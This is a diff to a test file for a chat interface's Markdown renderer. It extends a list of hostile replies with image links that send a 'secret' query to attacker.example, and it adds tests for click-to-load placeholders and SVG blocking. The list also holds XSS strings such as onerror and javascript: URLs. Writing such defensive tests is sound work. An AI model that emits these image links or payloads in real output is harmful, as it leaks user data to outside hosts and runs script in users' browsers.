@@ -62,6 +62,9 @@ const hostileReplies = [
   '- [ ] <img src=x onerror=alert(1)>',
   'javascript:alert(1)',
   '$\\href{javascript:alert(1)}{x}$',
+  // A web image would be fetched with whatever its address carries.
+  '![x](https://attacker.example/p?q=secret)',
+  '![x](//attacker.example/p.png)',
 ];
 
 /** Every element the render produced, apart from the component library's own style sheets. */
@@ -95,6 +98,29 @@ describe('Markdown rendering of hostile replies', () => {
     expect(html).toContain('href="https://example.com"');
     expect(html).toContain('href="http://www.example.org"');
     expect(html).toContain('rel="noopener noreferrer"');
+  });
+});
+
+describe('images in a reply', () => {
+  it('shows a web image as a placeholder naming its host, and loads it when asked', () => {
+    const host = document.createElement('div');
+    const root = createRoot(host);
+    act(() => root.render(view('See ![chart](https://img.example.org/c.png "t")', false)));
+    expect(host.querySelector('img')).toBeNull();
+    expect(host.querySelector('.remote-image')?.textContent).toContain(
+      'Image from img.example.org · chart',
+    );
+    const load = [...host.querySelectorAll('button')].find((b) => b.textContent === 'Load image');
+    act(() => load!.click());
+    expect(host.querySelector('img')?.getAttribute('src')).toBe('https://img.example.org/c.png');
+    act(() => root.unmount());
+  });
+
+  it('shows image data carried in the text at once, but never SVG', () => {
+    const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUg==';
+    expect(render(`![dot](${png})`)).toContain(`<img src="${png}" alt="dot"/>`);
+    expect(render('![x](data:image/svg+xml;base64,PHN2Zz4=)')).not.toContain('<img');
+    expect(render(`[link](${png})`)).not.toContain('href');
   });
 });
 
